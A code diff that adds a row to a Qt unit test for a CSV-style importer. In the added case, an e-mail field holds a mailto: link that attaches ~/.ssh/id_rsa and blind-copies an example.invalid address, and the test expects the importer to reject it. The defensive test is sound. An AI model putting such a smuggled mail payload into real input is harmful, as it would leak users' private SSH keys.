@@ -200,6 +200,13 @@ void TstImport::malformedFiles_data()
         << "Alfa,A\r\nBeta,B\r\n" << QStringList{} << QStringList{"1: " + kBrakSeparatora, "2: " + kBrakSeparatora};
     QTest::newRow("empty lines, CRLF")
         << "\r\n\r\nAlfa;A\r\n  \r\n\r\nBeta;B\r\n\r\n" << QStringList{"3 Alfa", "6 Beta"} << QStringList{};
+    // The e-mail (field 14) is handed to the mail program later: only a
+    // plain address is imported.
+    QTest::newRow("e-mail with mail fields of its own")
+        << "Alfa;A\nBeta" + QString(12, QLatin1Char(';')) + ";mailto:x@example.invalid?attach=~/.ssh/id_rsa&bcc=y@example.invalid\n"
+               "Gamma" + QString(12, QLatin1Char(';')) + ";gamma@firma.pl\n"
+        << QStringList{"1 Alfa", "3 Gamma"}
+        << QStringList{"2: adres poczty elektronicznej nie jest pojedynczym adresem w postaci nazwa@domena"};
     QTest::newRow("every fault at once")
         << "Alfa;A\r\n\"Beta;B\r\n\r\nbez separatora\r\n;bez nazwy\r\n\"Omega\nOmega II\";O"
         << QStringList{"1 Alfa", "6 Omega\nOmega II"}
